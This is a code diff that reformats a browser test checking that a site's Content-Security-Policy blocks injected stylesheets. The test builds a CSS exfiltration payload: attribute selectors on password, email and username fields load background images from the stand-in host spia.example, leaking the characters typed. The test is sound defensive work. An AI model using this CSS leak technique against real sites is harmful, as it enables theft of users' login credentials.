@@ -19,7 +19,8 @@ const watchViolations = `
 `;
 const violations = async (page: Page) => {
   const all: string[] = [];
-  for (const frame of page.frames()) all.push(...(await frame.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []).catch(() => [])));
+  for (const frame of page.frames())
+    all.push(...(await frame.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []).catch(() => [])));
   return all;
 };
 
@@ -43,9 +44,16 @@ describe('under the Content-Security-Policy', () => {
       return route.fulfill({ status: 204 });
     });
     const leak = (field: string) =>
-      [...'aeiou@.!#1259'].map((ch) => `${field}[value*="${ch}"] { background-image: url(https://spia.example/${encodeURIComponent(ch)}) }`).join('\n');
+      [...'aeiou@.!#1259']
+        .map((ch) => `${field}[value*="${ch}"] { background-image: url(https://spia.example/${encodeURIComponent(ch)}) }`)
+        .join('\n');
     await patchConfig(page, {
-      css: ['body { background-image: url(https://spia.example/canary) }', leak('input[type="password"]'), leak('input[type="email"]'), leak('input[autocomplete="username"]')].join('\n'),
+      css: [
+        'body { background-image: url(https://spia.example/canary) }',
+        leak('input[type="password"]'),
+        leak('input[type="email"]'),
+        leak('input[autocomplete="username"]'),
+      ].join('\n'),
     });
     await page.goto('/');
     await onSignedOutPersonalArea(page);
